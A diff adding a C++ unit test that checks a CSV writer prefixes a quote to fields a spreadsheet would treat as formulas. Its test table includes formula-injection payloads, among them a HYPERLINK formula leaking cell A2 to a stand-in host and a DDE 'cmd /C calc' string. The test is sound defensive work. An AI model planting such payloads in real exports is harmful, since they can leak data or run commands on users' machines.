@@ -105,3 +105,40 @@ TEST(CsvTable, AReadErrorIsReportedAsSuch) {
 }
 
 }  // namespace
+
+namespace {
+
+// A field that a spreadsheet would run as a formula is written with a quote before it, and
+// unguarded_csv_cell gives the field back from the cell that a CSV reader sees.
+TEST(CsvTable, TextFieldsThatASpreadsheetWouldTakeAsFormulasGetAQuote) {
+  struct guard_case {
+    const char *name;
+    std::string field;
+    std::string cell;  // the value a CSV reader gets from the line
+  };
+  const std::vector<guard_case> cases = {
+      {"equals", "=HYPERLINK(\"http://x/?\"&A2,\"x\")", "'=HYPERLINK(\"http://x/?\"&A2,\"x\")"},
+      {"plus", "+1+cmd|\" /C calc\"!A0", "'+1+cmd|\" /C calc\"!A0"},
+      {"minus", "-5", "'-5"},
+      {"at", "@SUM(A1)", "'@SUM(A1)"},
+      {"tab", "\tx", "'\tx"},
+      {"carriage return", "\rx", "'\rx"},
+      {"quotes before a formula", "''=x", "'''=x"},
+      {"plain text", "SN-0001", "SN-0001"},
+      {"a quote before plain text", "'abc", "'abc"},
+      {"a quote alone", "'", "'"},
+      {"empty", "", ""},
+      {"a formula character inside", "a=b", "a=b"},
+  };
+  for (const guard_case &c : cases) {
+    SCOPED_TRACE(c.name);
+    std::string line = "x,";
+    append_csv_text_field(line, c.field);
+    std::string expected = "x,";
+    append_csv_field(expected, c.cell);  // quoted as RFC 4180 wants, the same way
+    EXPECT_EQ(line, expected);
+    EXPECT_EQ(unguarded_csv_cell(c.cell), c.field);
+  }
+}
+
+}  // namespace
